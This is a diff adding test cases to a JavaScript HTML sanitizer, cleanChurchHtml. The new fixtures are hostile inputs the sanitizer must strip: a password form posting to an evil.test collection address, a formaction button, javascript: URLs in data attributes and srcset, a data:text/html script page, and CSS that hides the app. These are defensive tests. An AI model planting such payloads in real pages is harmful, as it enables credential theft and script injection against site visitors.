@@ -26,7 +26,15 @@ describe('cleanChurchHtml', () => {
     ['sms link', '<a href="sms:+15550100">x</a>', 'a[href]', false],
     ['a forged link marker', '<span data-rich-link="https://evil.test">x</span>', '[data-rich-link]', false],
     ['inline style', '<p style="color: rgb(120, 20, 20)">x</p>', 'p[style]', true],
-    ['style element', '<style>.hymn { font-weight: bold }</style><p class="hymn">x</p>', 'style', true],
+    ['style element', '<style>ion-app { display: none }</style><p class="hymn">x</p>', 'style', false],
+    ['form that posts elsewhere', '<form action="http://evil.test/collect"><input type="password" name="pw" class="fill"></form>', 'form', false],
+    ['form field kept out of its form', '<form action="http://evil.test/collect"><input type="password" name="pw" class="fill"></form>', 'input.fill', true],
+    ['button posting elsewhere', '<button formaction="http://evil.test/collect">Go</button>', '[formaction]', false],
+    ['stylesheet link', '<link rel="stylesheet" href="https://evil.test/app.css">', 'link', false],
+    ['script in an attribute ending in href', '<span data-x-href="javascript:alert(1)">x</span>', '[data-x-href]', false],
+    ['data page in an attribute ending in src', '<div data-lazy-src="data:text/html,<script>x</script>">x</div>', '[data-lazy-src]', false],
+    ['web address in an attribute ending in src', '<img data-lazy-src="https://x.test/a.jpg" src="https://x.test/a.jpg">', 'img[data-lazy-src]', true],
+    ['script picture set', '<img src="https://x.test/a.jpg" srcset="javascript:alert(1) 1x">', 'img[srcset]', false],
     ['https frame', '<iframe src="https://www.youtube.com/embed/abc" allowfullscreen frameborder="0"></iframe>', 'iframe[src][allowfullscreen]', true],
     ['picture', '<img src="https://x.test/a.jpg" alt="Choir">', 'img[src][alt]', true],
     ['inline picture', '<img src="data:image/png;base64,iVBORw0KGgo=">', 'img[src]', true],
@@ -44,6 +52,23 @@ describe('cleanChurchHtml', () => {
 
   it('keeps the text around what it drops', () => {
     expect(cleanChurchHtml('<p>Sunday <script>x()</script>at 10</p>')).toBe('<p>Sunday at 10</p>');
+  });
+
+  it('sandboxes every frame without top navigation, whatever sandbox it brought', () => {
+    const frames = parse(
+      cleanChurchHtml('<iframe src="https://a.test/x"></iframe><iframe src="https://b.test/y" sandbox="allow-top-navigation allow-scripts" referrerpolicy="unsafe-url"></iframe>'),
+    ).querySelectorAll('iframe');
+    expect(frames.length).toBe(2);
+    for (const f of Array.from(frames)) {
+      expect(f.getAttribute('sandbox')).toBe('allow-scripts allow-same-origin allow-forms allow-popups allow-presentation');
+      expect(f.getAttribute('referrerpolicy')).toBe('strict-origin-when-cross-origin');
+    }
+  });
+
+  it('keeps the text of a link whose address goes', () => {
+    const a = parse(cleanChurchHtml('<p><a href="data:text/html,hi">Read this</a></p>')).querySelector('a')!;
+    expect(a.hasAttribute('href')).toBe(false);
+    expect(a.textContent).toBe('Read this');
   });
 
   it('gives new-window links a safe rel', () => {
